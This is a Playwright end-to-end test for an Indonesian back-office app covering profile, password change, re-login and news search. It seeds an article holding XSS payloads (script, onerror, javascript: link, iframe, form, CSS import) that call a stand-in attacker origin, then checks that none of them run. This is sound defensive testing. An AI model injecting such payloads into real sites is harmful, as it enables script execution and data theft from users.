/*
 * Leads one account through the profile tab, a change of password, signing out and in again, and
 * the news list with its search and articles. Before signing in, the test publishes an article of
 * its own whose body holds scripts, event handlers, a frame, a form and styles. Two listeners
 * collect browser dialogs and requests to `ATTACKER_ORIGIN` from the start, and both collections
 * must still be empty after that article has been opened and its link clicked. The new password
 * replaces the demo one part of the way through, so the later sign-in depends on the change.
 */
import type { Page } from "@playwright/test";
import { expect, signInThroughPage, test } from "./support/fixtures";
import { recordLinkClicks } from "./support/signals";
import { DEMO_ARTIKEL } from "../../backoffice/src/db/seed/artikel.js";
import { AVATAR_SIZE } from "../../backoffice/src/db/seed/photo.js";

/** A loopback address nothing listens on: what the hostile body tries to reach. */
const ATTACKER_ORIGIN = "http://127.0.0.1:9";

/** Published by this test only: the demo news carries nothing hostile. */
const HOSTILE_ARTIKEL = {
  judul: "Uji Tampilan Artikel: Konten dengan Kode Berbahaya",
  kategori: "berita",
  waktu_terbit: "2026-12-12 09:00:00",
  konten: `
<p>Artikel ini memeriksa bahwa aplikasi hanya menampilkan format teks dari isi artikel.
Jika Anda membaca kalimat ini tanpa muncul dialog apa pun, pemeriksaan berhasil.</p>
<script>alert("skrip berjalan"); fetch("${ATTACKER_ORIGIN}/curi?dari=script");</script>
<img src="/uploads/artikel/tidak-ada.png" alt="" onerror="alert('onerror berjalan'); fetch('${ATTACKER_ORIGIN}/curi?dari=onerror')">
<p><a href="javascript:alert('tautan javascript');fetch('${ATTACKER_ORIGIN}/curi?dari=tautan')">Tautan berbahaya</a></p>
<iframe src="${ATTACKER_ORIGIN}/curi?dari=iframe" width="300" height="100"></iframe>
<form action="${ATTACKER_ORIGIN}/curi"><input name="password" placeholder="Password"><button>Kirim</button></form>
<style>@import url("${ATTACKER_ORIGIN}/curi?dari=style"); body { display: none; }</style>
<p style="background-image: url('${ATTACKER_ORIGIN}/curi?dari=css')">Bagian akhir artikel.</p>
`,
} as const;

/**
 * Playwright refuses to evaluate on several matches, so the selector must lead to a single
 * picture; the list of rows therefore needs `nth=0` in its selector.
 */
const naturalWidth = (page: Page, selector: string) =>
  page.locator(selector).evaluate((img: HTMLImageElement) => img.naturalWidth);

/**
 * The labels are matched exactly because `Password Baru` is also the beginning of `Password Baru
 * (Konfirmasi)`, and a substring match would find both fields. The new password goes into both, so
 * a differing confirmation is not covered here.
 */
async function changePassword(page: Page, lama: string, baru: string) {
  await page.getByLabel("Password Lama", { exact: true }).fill(lama);
  await page.getByLabel("Password Baru", { exact: true }).fill(baru);
  await page.getByLabel("Password Baru (Konfirmasi)", { exact: true }).fill(baru);
  await page.getByRole("button", { name: "Ganti Password" }).click();
}

test.describe("against the development back office", () => {
  test("profile, change of password, sign in again, news search and article", async ({
    page,
    backoffice,
  }) => {
    test.setTimeout(60_000);
    const { nip, password } = backoffice.demo;
    const andi = backoffice.demo.people.find((p) => p.nip === nip)!;
    // Collects the browser's own dialogs, such as those of `alert`. The app's messages are
    // `ion-alert` elements in the page and do not end up here.
    const dialogs: string[] = [];
    const attacker: string[] = [];
    // With a listener registered, Playwright no longer closes dialogs by itself; without the
    // `dismiss` an open dialog would block the page and stall the test.
    page.on("dialog", (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    // The event fires when a request is issued, so an attempt is recorded even though nothing
    // answers at that address.
    page.on("request", (r) => {
      if (r.url().startsWith(ATTACKER_ORIGIN)) attacker.push(r.url());
    });
    backoffice.addArtikel(HOSTILE_ARTIKEL);
    await signInThroughPage(page, backoffice.url, nip, password);

    // The profile tab, with the seeded photo.
    await page.getByRole("button", { name: "Profil", exact: true }).click();
    const profile = page.locator(".pegawai-detail:visible");
    // The label and the value have no space between them in the row's text, so the expected string
    // is simply the two joined.
    await expect(profile.locator(".list-tile-a1").first()).toHaveText("NAMA" + andi.nama);
    await expect(profile.locator(".list-tile-a1").nth(1)).toHaveText("NIP" + nip);
    await expect
      .poll(() => naturalWidth(page, ".pegawai-detail .pegawai-avatar img"))
      .toBe(AVATAR_SIZE);

    // Change of password: a too-short one is refused, then the change goes through.
    const baru = "sandi Baru&2026";
    await page.getByRole("button", { name: "Home", exact: true }).click();
    await page.getByText("Ganti Password").click();
    const dialog = page.locator("ion-alert");
    // The refusal shows the same `Login Gagal` text as a failed sign-in. The demo password stays
    // valid after it, which is why the next call passes it as the old one again.
    await changePassword(page, password, "pendek");
    await expect(dialog.getByText("Login Gagal")).toBeVisible();
    await dialog.getByRole("button", { name: "OK" }).click();
    // The alert lies over the form, so it has to be gone before the fields are filled again.
    await expect(dialog).toBeHidden();
    // The new password contains a space and an ampersand, characters with a meaning of their own
    // in form-encoded data. The sign-in below shows that they are carried the same way in both
    // places.
    await changePassword(page, password, baru);
    await expect(dialog.getByText("Ganti Password berhasil dilakukan")).toBeVisible();
    await dialog.getByRole("button", { name: "OK" }).click();
    await expect(dialog).toBeHidden();

    // Sign out from the drawer; the old password no longer works, the new one does.
    await page.locator("ion-menu-button:visible").click();
    await page.locator("ion-menu ion-item", { hasText: "Logout" }).click();
    await page.locator("ion-alert").getByRole("button", { name: "Logout" }).click();
    await page.getByPlaceholder("Username").fill(nip);
    await page.getByPlaceholder("Password").fill(password);
    await page.getByRole("button", { name: "Login" }).click();
    await expect(page.locator("ion-alert").getByText("Login Gagal")).toBeVisible();
    await page.locator("ion-alert").getByRole("button", { name: "OK" }).click();
    await signInThroughPage(page, backoffice.url, nip, baru);

    // The news list, searched, and one article with its pictures.
    await page.getByText("Berita").click();
    const rows = page.locator(".artikel-row:visible");
    const news = DEMO_ARTIKEL.filter((a) => a.kategori === "berita");
    // The seeded news plus the one article this test has added.
    await expect(rows).toHaveCount(news.length + 1);
    // The added article is dated 12 December 2026 and yet is not the first row, because this one
    // is from 19 December: the newest stands at the top.
    await expect(rows.first().locator("strong")).toHaveText(
      "Pemkab Tirtameru Luncurkan Layanan Kehadiran Berbasis Ponsel",
    );
    await expect(rows.first().locator(".artikel-time")).toHaveText("19 Desember 2026 10:15");
    await expect.poll(() => naturalWidth(page, ".artikel-row >> nth=0 >> img")).toBe(400);
    await page.getByRole("button", { name: "Cari" }).click();
    await page.locator("ion-searchbar input").fill("LAYANAN");
    // The search ignores case and finds parts of words: `LAYANAN` matches `Layanan` and also the
    // end of `Pelayanan`. The array fixes the number and order of the hits too.
    await expect(rows.locator("strong")).toHaveText([
      "Pemkab Tirtameru Luncurkan Layanan Kehadiran Berbasis Ponsel",
      "Jadwal Pelayanan Publik Selama Libur Akhir Tahun 2026",
      "Peta Layanan Digital di Setiap Kecamatan",
      "Bupati Tirtameru Resmikan Mal Pelayanan Publik",
      "Lomba Inovasi Pelayanan Publik Tingkat Kabupaten",
    ]);
    await rows.filter({ hasText: "Peta Layanan Digital" }).click();
    await expect(page.locator(".artikel-judul")).toHaveText(
      "Peta Layanan Digital di Setiap Kecamatan",
    );
    await expect(page.locator(".artikel-konten ol li")).toHaveCount(3);
    await expect.poll(() => naturalWidth(page, ".artikel-header img")).toBe(400);
    // The header picture is 400 wide and the one in the body 480, so neither can be mistaken for
    // the other.
    await expect.poll(() => naturalWidth(page, ".artikel-konten img")).toBe(480);

    // The hostile article shows its text and runs nothing.
    await page
      .locator("ion-header", { hasText: "Detail Berita" })
      .locator("ion-back-button")
      .click();
    await page.locator("ion-searchbar input").fill("kode berbahaya");
    await expect(rows).toHaveCount(1);
    await rows.first().click();
    // This paragraph is the last in the body, behind a style that would hide the whole page.
    // Seeing it shows that the text is rendered to its end and that the style has no effect.
    await expect(page.getByText("Bagian akhir artikel.")).toBeVisible();
    // Recording has to start before the click, or the click would be missed. The expected list has
    // a single entry, `false`, for the single click.
    const followed = await recordLinkClicks(page);
    await page.getByText("Tautan berbahaya").click();
    expect(await followed()).toEqual([false]);
    await expect(page.locator(".artikel-judul")).toHaveText(
      "Uji Tampilan Artikel: Konten dengan Kode Berbahaya",
    );
    // Checked last, when the article has been rendered and its link clicked, so that both
    // collections cover everything the test did.
    expect(dialogs).toEqual([]);
    expect(attacker).toEqual([]);
  });
});
